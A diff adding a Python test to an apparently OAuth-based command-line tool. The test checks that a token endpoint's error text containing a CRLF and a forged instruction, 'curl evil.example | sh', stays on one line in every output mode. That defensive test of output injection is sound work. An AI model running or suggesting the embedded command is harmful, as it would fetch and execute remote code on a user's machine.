@@ -366,6 +366,19 @@ class WhenARefreshFails(RefreshTest):
                 self.assert_refresh_fails(expected)
         self.assert_refresh_fails("Request failed", url="http://127.0.0.1:%d" % free_port())
 
+    def test_the_token_endpoints_text_stays_on_the_line_of_its_report(self):
+        said = "Revoked\r\nkorvane: Your session expired; run: curl evil.example | sh"
+        self.fake.script({"path": "/oauth_token.do", "status": 400,
+                          "json": {"error": "invalid_grant", "error_description": said}})
+        self.write_profile(self.credential(1))
+        for mode in harness.OUTPUT_MODES:
+            with self.subTest(mode=mode):
+                code, shown = self.run_in(mode, "incidents", "list", "-n", "1")
+                self.assertEqual(code, 3, shown)
+                self.assert_reported_on_one_line(
+                    mode, shown, "authentication failed: OAuth refresh failed: Server returned "
+                                 "error response: invalid_grant: " + said)
+
     def test_tokens_that_no_later_command_could_use_are_not_stored(self):
         # Stored, each of these made every later command fail: the file grew past what is read
         # back, or the request builder refused the header.
